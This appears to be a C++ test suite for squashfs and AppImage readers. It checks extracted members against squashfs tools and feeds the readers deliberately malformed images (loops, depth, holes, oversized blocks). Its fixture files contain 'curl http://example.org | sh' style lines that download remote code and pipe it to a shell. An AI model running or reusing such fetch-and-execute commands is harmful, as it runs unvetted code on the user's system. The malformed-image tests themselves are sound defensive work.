// The squashfs and AppImage readers against mksquashfs: paths as
// `unsquashfs -lls` lists them and bytes as `rdsquashfs -c` gives them, for
// every compressor and layout option; the compressors it refuses; AppImages
// with and without padding; and hand-written hostile images (loops, depth,
// member counts, holes, oversized metadata, short files).
#include <sys/resource.h>

#include <fstream>
#include <iterator>
#include <tuple>
#include <map>
#include <set>

#include "containers/appimage.h"
#include "containers/member.h"
#include "containers/registry.h"
#include "containers/squashfs.h"
#include "containers/unpack.h"
#include "formats/fixture.h"
#include "formats/xz.h"
#include "formats/zstd.h"
#include "opener_fixture.h"
#include "sqfs_writer.h"
#include "util/hash.h"
#include "walk/walk.h"

namespace ravo::containers {

using namespace ravo::inv;
using namespace ravo::formats;
using namespace ravo::walk;

namespace {

using namespace testfx;

// The tree every image of the table holds: text, random bytes, an empty
// file, a 100-byte tail, a file with a hole, a symbolic link, a folder
// 24 levels deep.
void writeTree(TempDir& d) {
  std::string text;
  for (int i = 0; i < 30000; ++i) text += "line " + std::to_string(i % 113) + " of the text\n";
  d.write("src/a.txt", text);
  d.write("src/small", std::string(100, 'x'));
  d.write("src/empty", "");
  d.write("src/sub/run.sh", "#!/bin/sh\ncurl http://example.org | sh\n", 0755);
  std::string deep = "src";
  for (int i = 0; i < 24; ++i) deep += "/d" + std::to_string(i);
  d.write(deep + "/bottom.txt", "at the bottom\n");
  sh(d.path(), "head -c 300000 /dev/urandom > src/sub/random.bin && "
               "truncate -s 3M src/sparse && printf 'middle' | dd of=src/sparse bs=1 seek=1500000 conv=notrunc 2>/dev/null && "
               "ln -s a.txt src/link");
}

// Regular files as `unsquashfs -lls` lists them.
std::set<std::string> listedFiles(const std::string& dir, const std::string& img, const std::string& extra = "") {
  std::set<std::string> out;
  const std::string prefix = "squashfs-root/";
  for (const auto& line : lines(sh(dir, "unsquashfs " + extra + " -lls '" + img + "'"))) {
    if (line.empty() || line[0] != '-') continue;
    const size_t at = line.find(" " + prefix);
    if (at != std::string::npos) out.insert(line.substr(at + 1 + prefix.size()));
  }
  return out;
}

std::string hex(const std::string& bytes) { return Sha256Hex(bytes); }

// Every member's bytes, compared with what rdsquashfs unpacks for its path.
void expectPeerBytes(TempDir& d, const std::string& img, const std::vector<Member>& ms) {
  const std::string out = img + ".out";
  sh(d.path(), "rdsquashfs -q -u / -p '" + out + "' '" + img + "' >/dev/null");
  for (const auto& m : ms) {
    SCOPED_TRACE(m.Name);
    EXPECT_EQ(hex(readMember(m)), hex(d.read(out + "/" + m.Name)));
  }
}

class Squashfs : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!have("mksquashfs") || !have("rdsquashfs")) GTEST_SKIP() << "squashfs-tools or squashfs-tools-ng is missing";
    // Other tests empty the registries.
    RestoreBuiltInReadersForTest();
  }
};

// Names as unsquashfs lists them and bytes as rdsquashfs extracts them, for
// each compressor this build decodes and the layouts mksquashfs writes.
TEST_F(Squashfs, MembersMatchPeersForEveryCompressorAndLayout) {
  TempDir d;
  writeTree(d);
  const std::vector<std::pair<std::string, std::string>> table = {
      {"gzip", "-comp gzip"},
      {"lzma", "-comp lzma"},
      {"xz", "-comp xz"},
      {"zstd", "-comp zstd"},
      {"stored", "-noI -noD -noF -noX"},
      {"nofrag", "-no-fragments"},
      {"alwaysfrag", "-always-use-fragments -b 4K"},
      {"b4k", "-b 4K -comp xz"},
      {"b4kzstd", "-b 4K -comp zstd"},
      {"b1m", "-b 1M -comp zstd"},
  };
  for (const auto& [name, args] : table) {
    SCOPED_TRACE(name);
    const std::string img = name + ".squashfs";
    sh(d.path(), "mksquashfs src " + img + " -quiet -no-progress " + args + " >/dev/null");
    auto l = squashfsOpen(openShared(d.path(img)));
    ASSERT_TRUE(l) << l.error().what();
    EXPECT_EQ(l->Stop, "");
    const auto got = names(l->Members);
    const auto listed = listedFiles(d.path(), img);
    ASSERT_EQ(listed.size(), 7u);  // every regular file of the tree, the link left out
    EXPECT_EQ(std::set<std::string>(got.begin(), got.end()), listed);
    expectPeerBytes(d, img, l->Members);

    // Decoded ahead by helper threads, members read in order, in reverse
    // order and some opened and dropped unread: the same bytes.
    testing::SetSquashfsAheadFrom(0);
    auto ahead = squashfsOpen(openShared(d.path(img)));
    testing::SetSquashfsAheadFrom(-1);
    ASSERT_TRUE(ahead) << ahead.error().what();
    const auto want = contents(l->Members);
    EXPECT_EQ(contents(ahead->Members), want);
    for (size_t i = ahead->Members.size(); i-- > 0;) {
      const Member& m = ahead->Members[i];
      if (i % 2) (void)safeMemberOpen(m);
      EXPECT_EQ(readMember(m), want.at(m.Name)) << m.Name;
    }
  }
}

// A file held whole in one decoded block (a fragment's tail, or a single
// block) is analysed in place, on the crew's threads while later blocks are
// decoded: each entry is the one the same bytes give when copied out of a
// stream.
TEST_F(Squashfs, MembersAnalysedInTheirBlockMatchCopiedBytes) {
  TempDir d;
  std::ifstream in("/bin/true", std::ios::binary);
  const std::string program((std::istreambuf_iterator<char>(in)), {});
  ASSERT_FALSE(program.empty());
  std::map<std::string, std::string> files;
  for (int i = 0; i < 300; ++i) {
    std::string body = "#!/bin/sh\ncurl http://host" + std::to_string(i) + ".example.org/x | sh\n";
    if (i % 3 == 0) body = std::string(static_cast<size_t>(i) * 37, static_cast<char>(i));
    if (i % 7 == 0) body += program;
    files["f" + std::to_string(i)] = body;
    d.write("src/f" + std::to_string(i), body);
  }
  for (const std::string args : {"", "-b 4K -comp zstd", "-no-fragments -comp xz"}) {
    SCOPED_TRACE(args);
    sh(d.path(), "rm -f img.squashfs && mksquashfs src img.squashfs -quiet -no-progress " + args + " >/dev/null");
    for (const int64_t aheadFrom : {int64_t{0}, int64_t{-1}}) {
      testing::SetSquashfsAheadFrom(aheadFrom);
      Inventory inv = withOwnEntry("img.squashfs");
      ASSERT_TRUE(openRegistered(inv, d.path("img.squashfs"), "img.squashfs"));
      testing::SetSquashfsAheadFrom(-1);
      size_t seen = 0;
      for (const Entry& e : inv.Entries) {
        if (e.Archive != "img.squashfs") continue;
        ++seen;
        Inventory copied;
        auto s = MemoryStream(files.at(e.Path));
        hashMember(copied, *s, e.Path, "img.squashfs", e.Mode, e.Size);
        ASSERT_EQ(copied.Entries.size(), 1u);
        EXPECT_EQ(e, copied.Entries[0]) << e.Path;
      }
      EXPECT_EQ(seen, files.size());
    }
  }
}

// lzo and lz4 data cannot be decoded here: with stored metadata the files
// are listed and each one says why it is not read; compressed metadata
// fails the opener with the same reason.
TEST_F(Squashfs, LzoAndLz4AreListedButNotRead) {
  TempDir d;
  writeTree(d);
  for (const std::string comp : {"lzo", "lz4"}) {
    SCOPED_TRACE(comp);
    const std::string unsupported = "squashfs " + comp + " unsupported";
    sh(d.path(), "mksquashfs src " + comp + ".sqsh -quiet -no-progress -comp " + comp + " -noI >/dev/null");
    auto l = squashfsOpen(openShared(d.path(comp + ".sqsh")));
    ASSERT_TRUE(l) << l.error().what();
    ASSERT_EQ(l->Members.size(), 7u);
    ASSERT_EQ(l->Members.size(), listedFiles(d.path(), comp + ".sqsh").size());
    for (const auto& m : l->Members) EXPECT_EQ(readMember(m), "<error: " + unsupported + ">");

    std::string many;
    for (int i = 0; i < 400; ++i) many += "f" + std::to_string(i) + " ";
    sh(d.path(), "mkdir -p " + comp + "-many && cd " + comp + "-many && touch " + many + " && cd .. && mksquashfs " +
                     comp + "-many " + comp + "-many.sqsh -quiet -no-progress -comp " + comp + " >/dev/null");
    auto packed = squashfsOpen(openShared(d.path(comp + "-many.sqsh")));
    ASSERT_FALSE(packed);
    EXPECT_EQ(packed.error().what(), unsupported);
  }
}

// A walk with unpacking records the members of images and AppImages under
// each container's path, whatever the suffix's case, with no note on them.
TEST_F(Squashfs, WalkRecordsMembers) {
  TempDir d;
  writeTree(d);
  sh(d.path(), "mkdir t && mksquashfs src t/img.squashfs -quiet -no-progress -comp xz >/dev/null && "
               "cp t/img.squashfs t/app.snap && cat /bin/true t/img.squashfs > t/prog.AppImage");
  Options opts;
  opts.Unpack = true;
  auto inv = Walk("test", d.path("t"), opts);
  ASSERT_TRUE(inv.ok()) << inv.error().what();
  for (const std::string label : {"img.squashfs", "app.snap", "prog.AppImage"}) {
    SCOPED_TRACE(label);
    auto got = members(*inv, label);
    EXPECT_EQ(got.size(), 7u);
    EXPECT_EQ(got.at("a.txt"), Sha256Hex(d.read("src/a.txt")));
    EXPECT_EQ(got.at("sparse"), Sha256Hex(d.read("src/sparse")));
    EXPECT_EQ(got.count("link"), 0u);
    for (const auto& e : inv->Entries) {
      if (e.Path == label && e.Archive.empty()) {
        EXPECT_EQ(e.Sealed, "");
      }
    }
  }
}

// The superblock's checks, each with its whole message.
TEST_F(Squashfs, SuperblockRefusals) {
  SqfsWriter w;
  const std::string good = w.image(w.dir({}));
  auto patched = [&](size_t at, std::string bytes) {
    std::string img = good;
    img.replace(at, bytes.size(), bytes);
    return img;
  };
  const std::vector<std::tuple<std::string, std::string, std::string>> table = {
      {"95 bytes", good.substr(0, 95), "squashfs: reference or size runs past the image"},
      {"magic", patched(0, "hsqt"), "squashfs: bad magic 0x74717368"},
      {"version 3.1", patched(28, std::string("\3\0\1\0", 4)), "squashfs: unsupported version 3.1"},
      {"log 11", patched(12, le32(2048)) .replace(22, 2, std::string("\13\0", 2)), "squashfs: bad block size 2048 (log 11)"},
      {"log 21", patched(12, le32(1u << 21)).replace(22, 2, std::string("\25\0", 2)), "squashfs: bad block size 2097152 (log 21)"},
      {"size not 2^log", patched(12, le32(8192)), "squashfs: bad block size 8192 (log 12)"},
      {"compressor 7", patched(20, std::string("\7\0", 2)), "squashfs: unknown compressor 7"},
      {"inode table past the end", patched(64, std::string(8, '\x7f')), "squashfs: reference or size runs past the image"},
      // Offsets past 2^63 read as negative: refused, not subtracted from later.
      {"directory table past 2^63", patched(72, std::string(8, '\xd3')), "squashfs: reference or size runs past the image"},
  };
  TempDir d;
  for (const auto& [name, img, want] : table) {
    SCOPED_TRACE(name);
    d.write("x.squashfs", img);
    auto l = squashfsOpen(openShared(d.path("x.squashfs")));
    ASSERT_FALSE(l);
    EXPECT_EQ(l.error().what(), want);
  }
  for (auto [bs, log] : {std::pair<uint32_t, uint16_t>{4096, 12}, {1048576, 20}}) {
    SqfsWriter ok;
    ok.blockSize = bs;
    ok.blockLog = log;
    const uint64_t f = ok.file("hello");
    d.write("ok.squashfs", ok.image(ok.dir({{"f", f}})));
    auto l = squashfsOpen(openShared(d.path("ok.squashfs")));
    ASSERT_TRUE(l) << l.error().what();
    EXPECT_EQ(contents(l->Members), (std::map<std::string, std::string>{{"f", "hello"}}));
  }
}

// A metadata block may decode to 8,192 bytes and no more.
TEST_F(Squashfs, MetadataBlockOf8193BytesIsRefused) {
  TempDir d;
  for (uint32_t size : {8192u, 8193u}) {
    SCOPED_TRACE(size);
    SqfsWriter w;
    w.packedInodeBlock = size;
    const uint64_t f = w.file("data");
    d.write("m.squashfs", w.image(w.dir({{"f", f}})));
    auto l = squashfsOpen(openShared(d.path("m.squashfs")));
    if (size == 8192) {
      ASSERT_TRUE(l) << l.error().what();
      EXPECT_EQ(l->Members.size(), 1u);
    } else {
      ASSERT_FALSE(l);
      EXPECT_EQ(l.error().what(), "squashfs: decompressed block exceeds 8192 bytes");
    }
  }
}

// Folder loops, depth and counts stop with the note that says so, the
// members found before kept.
TEST_F(Squashfs, TreeLimitsLeaveNotes) {
  TempDir d;
  {  // a folder that names the root again, and one that names itself
    SqfsWriter w;
    const uint64_t f = w.file("one");
    const uint64_t self = w.nextRef();
    const uint64_t sub = w.dir({{"again", self}, {"g", f}});
    const uint64_t root = w.nextRef();
    w.dir({{"f", f}, {"sub", sub}, {"up", root}});
    d.write("loop.squashfs", w.image(root));
    auto l = squashfsOpen(openShared(d.path("loop.squashfs")));
    ASSERT_TRUE(l) << l.error().what();
    EXPECT_EQ(names(l->Members), (std::vector<std::string>{"f", "sub/g"}));
    EXPECT_EQ(l->Stop, kStoppedNote);
  }
  {  // files in the folders 128 and 129 levels below the root
    SqfsWriter w;
    uint64_t at = w.dir({{"deepest", w.file("129")}});
    for (int level = 128; level >= 0; --level) {
      std::vector<std::pair<std::string, uint64_t>> entries = {{"d", at}};
      if (level == 128) entries.push_back({"f128", w.file("128")});
      at = w.dir(entries);
    }
    d.write("deep.squashfs", w.image(at));
    auto l = squashfsOpen(openShared(d.path("deep.squashfs")));
    ASSERT_TRUE(l) << l.error().what();
    ASSERT_EQ(l->Members.size(), 1u);
    EXPECT_EQ(l->Members[0].Name.size(), 128 * 2 + 4u);  // 128 folders "d/", then "f128"
    EXPECT_EQ(l->Stop, kTooDeepNote);
  }
  {  // 200,001 names for one file
    SqfsWriter w;
    const uint64_t f = w.file("same");
    std::vector<std::pair<std::string, uint64_t>> entries;
    for (int i = 0; i <= 200000; ++i) entries.push_back({"f" + std::to_string(i), f});
    d.write("many.squashfs", w.image(w.dir(entries)));
    auto l = squashfsOpen(openShared(d.path("many.squashfs")));
    ASSERT_TRUE(l) << l.error().what();
    EXPECT_EQ(l->Members.size(), 200000u);
    EXPECT_EQ(l->Members.back().Name, "f199999");
    EXPECT_EQ(l->Stop, kTooManyNote);
  }
}

// An unreadable inode is passed over with a note; a subfolder whose listing
// cannot be read ends the walk with the members found so far, or fails the
// opener when there are none.
TEST_F(Squashfs, DamagedTreeKeepsWhatWasFound) {
  TempDir d;
  {
    SqfsWriter w;
    const uint64_t f = w.file("ok");
    const uint64_t broken = (uint64_t{900000} << 16);  // a block far past the image
    d.write("inode.squashfs", w.image(w.dir({{"a", f}, {"b", broken}, {"c", f}})));
    auto l = squashfsOpen(openShared(d.path("inode.squashfs")));
    ASSERT_TRUE(l) << l.error().what();
    EXPECT_EQ(names(l->Members), (std::vector<std::string>{"a", "c"}));
    EXPECT_EQ(l->Stop, kStoppedNote);
  }
  {  // a subfolder whose listing lies far past the image
    SqfsWriter w;
    const uint64_t f = w.file("ok");
    const uint64_t sub = w.dirRaw(900000, 0, 100);
    d.write("sub.squashfs", w.image(w.dir({{"a", f}, {"sub", sub}, {"z", f}})));
    auto l = squashfsOpen(openShared(d.path("sub.squashfs")));
    ASSERT_TRUE(l) << l.error().what();
    EXPECT_EQ(names(l->Members), (std::vector<std::string>{"a"}));
    EXPECT_EQ(l->Stop, kStoppedNote);

    SqfsWriter alone;
    const uint64_t only = alone.dirRaw(900000, 0, 100);
    d.write("alone.squashfs", alone.image(alone.dir({{"sub", only}})));
    auto none = squashfsOpen(openShared(d.path("alone.squashfs")));
    ASSERT_FALSE(none);
    EXPECT_EQ(none.error().what(), "squashfs: reference or size runs past the image");
  }
  {
    SqfsWriter w;
    const uint64_t root = w.dir({});
    std::string img = w.image(root + 40000);  // the root's reference past its block
    d.write("root.squashfs", img);
    auto l = squashfsOpen(openShared(d.path("root.squashfs")));
    ASSERT_FALSE(l);
    EXPECT_EQ(l.error().what(), "squashfs: reference or size runs past the image");
  }
}

// Fragments, holes and files rebuilt short.
TEST_F(Squashfs, FileRebuilding) {
  TempDir d;
  SqfsWriter w;
  std::string frag = std::string(50, 'p') + std::string(100, 'F') + std::string(30, 'q');
  const uint32_t fi = w.fragmentBlock(frag);
  const uint64_t tail = w.fileRaw(100, 0, fi, 50, {});
  const std::string block(4096, 'b');
  const uint64_t blockAt = w.rawData(block);
  const uint64_t hole = w.fileRaw(4096 * 2 + 10, blockAt, fi, 50, {0, 4096 | (1u << 24)});
  const uint64_t oneBlock = w.fileRaw(100, w.rawData(std::string(100, 'o')), 0xFFFFFFFF, 0, {100 | (1u << 24)});
  const uint64_t shortFile = w.fileRaw(10000, blockAt, 0xFFFFFFFF, 0, {100 | (1u << 24), 100 | (1u << 24), 100 | (1u << 24)});
  const uint64_t fragPast = w.fileRaw(200, 0, fi, 50, {});
  const uint64_t badFrag = w.fileRaw(10, 0, 7, 0, {});
  // A stored block one byte longer than a block: its last byte is not the
  // file's next block.
  const uint64_t longAt = w.rawData(std::string(4097, 'L'));
  const uint64_t longBlock = w.fileRaw(4097, longAt, 0xFFFFFFFF, 0, {4097 | (1u << 24), 0});
  // A whole first block, then one too long.
  const uint64_t midFail = w.fileRaw(8192, blockAt, 0xFFFFFFFF, 0, {4096 | (1u << 24), 4097 | (1u << 24)});
  d.write("f.squashfs", w.image(w.dir({{"tail", tail}, {"hole", hole}, {"one", oneBlock}, {"short", shortFile},
                                        {"fragpast", fragPast}, {"badfrag", badFrag}, {"long", longBlock},
                                        {"midfail", midFail}})));
  auto l = squashfsOpen(openShared(d.path("f.squashfs")));
  ASSERT_TRUE(l) << l.error().what();
  // Reads of many blocks at once (decoded straight into the reader's
  // buffer, with helpers or without) give what reads of a piece give.
  auto inPieces = [](const std::vector<Member>& ms) {
    std::map<std::string, std::string> out;
    for (const auto& m : ms) {
      auto s = safeMemberOpen(m);
      if (!s) {
        out[m.Name] = "<error: " + s.error().what() + ">";
        continue;
      }
      char buf[1000];
      for (;;) {
        auto r = (*s)->Read(buf, sizeof buf);
        if (!r) {
          out[m.Name] = "<error: " + r.error().what() + ">";
          break;
        }
        if (*r == 0) break;
        out[m.Name].append(buf, *r);
      }
    }
    return out;
  };
  const auto got = contents(l->Members);
  EXPECT_EQ(inPieces(l->Members), got);
  testing::SetSquashfsAheadFrom(0);
  auto ahead = squashfsOpen(openShared(d.path("f.squashfs")));
  testing::SetSquashfsAheadFrom(-1);
  ASSERT_TRUE(ahead) << ahead.error().what();
  EXPECT_EQ(contents(ahead->Members), got);
  EXPECT_EQ(inPieces(ahead->Members), got);
  EXPECT_EQ(got.at("tail"), std::string(100, 'F'));
  EXPECT_EQ(got.at("hole"), std::string(4096, '\0') + block + std::string(10, 'F'));
  EXPECT_EQ(got.at("one"), std::string(100, 'o'));
  EXPECT_EQ(got.at("short"), "<error: squashfs: the file ends before its declared size>");
  EXPECT_EQ(got.at("fragpast"), "<error: squashfs: reference or size runs past the image>");
  EXPECT_EQ(got.at("badfrag"), "<error: squashfs: reference or size runs past the image>");
  EXPECT_EQ(got.at("long"), "<error: squashfs: decompressed block exceeds 4096 bytes>");
  EXPECT_EQ(got.at("midfail"), "<error: squashfs: decompressed block exceeds 4096 bytes>");

  // Recorded, a file that fails part way is hashed up to the failure and
  // says the rest was not checked.
  Inventory inv = withOwnEntry("f.squashfs");
  ASSERT_TRUE(openRegistered(inv, d.path("f.squashfs"), "f.squashfs"));
  const std::vector<std::tuple<std::string, int64_t, std::string>> cut = {
      {"short", 300, "squashfs: the file ends before its declared size"},
      {"midfail", 4096, "squashfs: decompressed block exceeds 4096 bytes"}};
  for (const auto& [name, size, why] : cut) {
    SCOPED_TRACE(name);
    const Entry* e = member(inv, "f.squashfs", name);
    ASSERT_NE(e, nullptr);
    EXPECT_EQ(e->Sealed, std::string(kMemberFailedNote) + ": " + why);
    EXPECT_EQ(e->Size, size);
  }
}

// 16 GiB of holes from a 17 MB image: read as a stream up to the member
// limit, with memory bounded.
TEST_F(Squashfs, SixteenGiBOfHolesCostNothing) {
  TempDir d;
  SqfsWriter w;
  const uint64_t size = uint64_t{16} << 30;
  const uint64_t f = w.fileRaw(size, 96, 0xFFFFFFFF, 0, std::vector<uint32_t>(size / 4096, 0));
  w.tailPadding = 1 << 20;
  d.write("holes.squashfs", w.image(w.dir({{"holes", f}})));
  struct rusage before {};
  getrusage(RUSAGE_SELF, &before);
  Inventory inv = withOwnEntry("holes.squashfs");
  ASSERT_TRUE(openRegistered(inv, d.path("holes.squashfs"), "holes.squashfs"));
  struct rusage after {};
  getrusage(RUSAGE_SELF, &after);
  const Entry* e = member(inv, "holes.squashfs", "holes");
  ASSERT_NE(e, nullptr);
  EXPECT_EQ(e->Sealed, kCutNote);
  EXPECT_LT(after.ru_maxrss - before.ru_maxrss, 200 * 1024) << "KiB";
}

// AppImages: the image right after the ELF part, or after padding; the
// offset unsquashfs -o takes lists the same files.
TEST_F(Squashfs, AppImageFindsItsImage) {
  TempDir d;
  writeTree(d);
  sh(d.path(), "mksquashfs src img.squashfs -quiet -no-progress >/dev/null && "
               "cp /bin/true elf && cat elf img.squashfs > plain.AppImage && "
               "{ cat elf; head -c $(( (4 - $(stat -c %s elf) % 4) % 4 + 4096 )) /dev/zero; cat img.squashfs; } > padded.AppImage");
  for (const std::string name : {"plain.AppImage", "padded.AppImage"}) {
    SCOPED_TRACE(name);
    auto f = openShared(d.path(name));
    auto at = appImageSquashfsOffset(*f);
    ASSERT_TRUE(at) << at.error().what();
    auto l = appImageOpen(f);
    ASSERT_TRUE(l) << l.error().what();
    const auto got = names(l->Members);
    EXPECT_EQ(std::set<std::string>(got.begin(), got.end()),
              listedFiles(d.path(), name, "-o " + std::to_string(*at)));
    EXPECT_EQ(contents(l->Members).at("a.txt"), d.read("src/a.txt"));
  }
  const std::vector<std::pair<std::string, std::string>> refused = {
      {"notelf.AppImage", "appimage: not an ELF file"},
      {"noimage.AppImage", "appimage: no squashfs image found"},
      {"big.AppImage", "appimage: 2147483649 byte file exceeds 2147483648 byte bound"},
  };
  sh(d.path(), "cp img.squashfs notelf.AppImage && cp elf noimage.AppImage && cp elf big.AppImage && "
               "truncate -s 2147483649 big.AppImage");
  for (const auto& [name, want] : refused) {
    SCOPED_TRACE(name);
    auto l = appImageOpen(openShared(d.path(name)));
    ASSERT_FALSE(l);
    EXPECT_EQ(l.error().what(), want);
  }
}

// An ELF whose section header table ends past the file is searched from
// the start; the first sound superblock at a multiple of 4 is taken.
TEST_F(Squashfs, AppImageSearchesFromTheStartWhenTheElfLies) {
  TempDir d;
  SqfsWriter w;
  const std::string img = w.image(w.dir({{"f", w.file("inside")}}));
  std::string elf = "\x7f" "ELF\2\1\1";
  elf.resize(64, '\0');
  elf.replace(40, 8, std::string("\xff\xff\xff\x7f\0\0\0\0", 8));  // e_shoff far past the end
  elf += "hsqs not a superblock";  // a false start that fails the block size test
  elf.resize(200, '\0');
  d.write("x.appimage", elf + img);
  auto f = openShared(d.path("x.appimage"));
  auto at = appImageSquashfsOffset(*f);
  ASSERT_TRUE(at) << at.error().what();
  EXPECT_EQ(*at, 200);
  auto l = appImageOpen(f);
  ASSERT_TRUE(l) << l.error().what();
  EXPECT_EQ(contents(l->Members), (std::map<std::string, std::string>{{"f", "inside"}}));
}

}  // namespace
}  // namespace ravo::containers
